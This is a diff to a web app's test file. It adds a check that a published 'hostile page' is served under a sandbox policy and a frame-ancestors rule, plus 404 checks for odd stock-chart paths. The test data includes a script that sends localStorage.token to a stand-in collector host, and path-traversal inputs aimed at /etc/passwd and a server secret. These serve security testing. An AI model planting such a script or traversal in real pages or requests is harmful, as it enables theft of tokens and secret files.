@@ -122,6 +122,26 @@ describe('the file route', () => {
     expect(html.body).toMatch(/<body>[\s\S]*Investor Day/);
   });
 
+  it('serves pages in a sandbox of their own that no other page may frame, and pictures as they are', async () => {
+    const published = await server.admin.publishContent({
+      title: 'Hostile page',
+      cacheable: false,
+      pageBody: '<script>fetch("https://collector.test/?t=" + localStorage.token)</script>',
+    });
+    const page = await fetchUrl(new URL(String(published.webUrl)));
+    expect(page.headers['content-type']).toContain('text/html');
+    const policy = String(page.headers['content-security-policy'])
+      .split(';')
+      .map((rule) => rule.trim());
+    // Without allow-scripts and allow-same-origin the page can neither run nor reach the app's storage.
+    expect(policy).toEqual(['sandbox allow-popups allow-popups-to-escape-sandbox', "frame-ancestors 'none'"]);
+    expect(page.headers['x-content-type-options']).toBe('nosniff');
+
+    const picture = await fetchUrl(await signedUrl(DEMO_IDS.content.image));
+    expect(picture.headers['content-security-policy']).toBeUndefined();
+    expect(picture.headers['x-content-type-options']).toBe('nosniff');
+  });
+
   it.each([
     '/files/content/../server-secret',
     '/files/content/%2e%2e/%2e%2e/etc/passwd',
@@ -174,10 +194,16 @@ describe('stocks', () => {
     }
   });
 
-  it.each(['/api/stocks/NOPE', '/api/stocks/NOPE/mkcap', '/api/stocks/NOPE/chart/1', '/api/stocks/AMEG/chart/3'])(
-    '%s answers 404',
-    async (url) => {
-      expect((await server.app.inject({ url, headers })).statusCode).toBe(404);
-    },
-  );
+  it.each([
+    '/api/stocks/NOPE',
+    '/api/stocks/NOPE/mkcap',
+    '/api/stocks/NOPE/chart/1',
+    '/api/stocks/AMEG/chart/3',
+    '/api/stocks/AMEG/chart/__proto__',
+    '/api/stocks/AMEG/chart/constructor',
+    '/api/stocks/AMEG/chart/toString',
+    '/api/stocks/AMEG/chart/hasOwnProperty',
+  ])('%s answers 404', async (url) => {
+    expect((await server.app.inject({ url, headers })).statusCode).toBe(404);
+  });
 });
